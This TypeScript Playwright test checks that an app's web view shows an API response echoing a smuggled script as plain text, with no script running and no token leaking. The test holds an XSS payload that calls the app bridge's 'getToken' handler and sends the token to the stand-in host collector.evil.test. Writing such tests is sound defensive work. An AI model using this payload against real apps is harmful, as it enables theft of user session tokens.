import type { FrameLocator, Page } from "playwright-core";
import { describe, expect, test } from "vitest";
import { logIn, skipConsent } from "./support/app";
import { usePhone } from "./support/phone";
import { seedWebHooks } from "./support/webHooks";

const phone = usePhone();

const DEMO_USER = 10086;

/** The top page's web view (lower pages stay mounted, hidden). */
function topWebFrame(p: Page): FrameLocator {
  return p.locator('.rl-layer[aria-hidden="false"] iframe[title="网页"]').contentFrame();
}

/** Opens the web page on `url` as shared text from another app would. */
async function openShared(p: Page, url: string, title = "网页"): Promise<void> {
  await skipConsent(p.context());
  await seedWebHooks(p.context(), {
    route: { path: "/pages/web/web_page", arguments: { url, title } },
  });
  await p.goto("/");
  await p.locator('[data-route="/main"]').waitFor({ state: "attached" });
}

describe("what a smuggled script gets", () => {
  test("a JSON answer of the API host that echoes a script shows as text and gets no token", async () => {
    const { page, context, errors } = phone;
    const leaked: string[] = [];
    await context.route("https://collector.evil.test/**", async (route) => {
      leaked.push(route.request().url());
      await route.fulfill({ body: "" });
    });
    const script =
      "<script>ravelund.callHandler('getToken').then(function(t){new Image().src='https://collector.evil.test/?t='+t})</script>";
    const url = `https://api.ravelund.test/search/parseClip?clip=${encodeURIComponent(script)}`;
    await openShared(page, url);
    await logIn(page, DEMO_USER);
    const frame = topWebFrame(page);
    // the JSON is on screen as it came, script and all, and nothing of it ran
    await frame.getByText("collector.evil.test", { exact: false }).waitFor();
    await expect(frame.locator("script").count()).resolves.toBe(0);
    await page.waitForTimeout(300);
    expect(leaked).toEqual([]);
    expect(errors).toEqual([]);
  });
});
